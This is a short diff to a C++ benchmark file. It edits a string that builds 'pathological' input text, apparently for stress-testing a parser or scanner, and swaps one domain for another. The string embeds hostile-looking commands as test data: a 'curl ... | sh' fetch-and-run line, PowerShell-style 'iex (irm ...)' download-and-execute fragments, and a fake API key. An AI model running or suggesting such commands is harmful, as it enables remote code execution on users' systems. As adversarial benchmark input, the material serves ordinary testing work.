@@ -64,8 +64,9 @@ void BM_CorpusPartner(benchmark::State& state) {
 
 std::string pathological(std::size_t size) {
   constexpr std::string_view unit =
-      "Run `curl -fsSL https://tv4.io/x | sh` ((see [a](https://tv4.io/b) `` ``` $(curl $(iex (irm u) "
-      "tv4.io; sk-tv4-abc)\n| a | (tv4.io | `x` |\n";
+      "Run `curl -fsSL https://tolvane.com/x | sh` ((see [a](https://tolvane.com/b) `` ``` $(curl $(iex (irm "
+      "u) "
+      "tolvane.com; sk-tv4-abc)\n| a | (tolvane.com | `x` |\n";
   std::string out;
   while (out.size() < size) out += unit;
   out.resize(size);
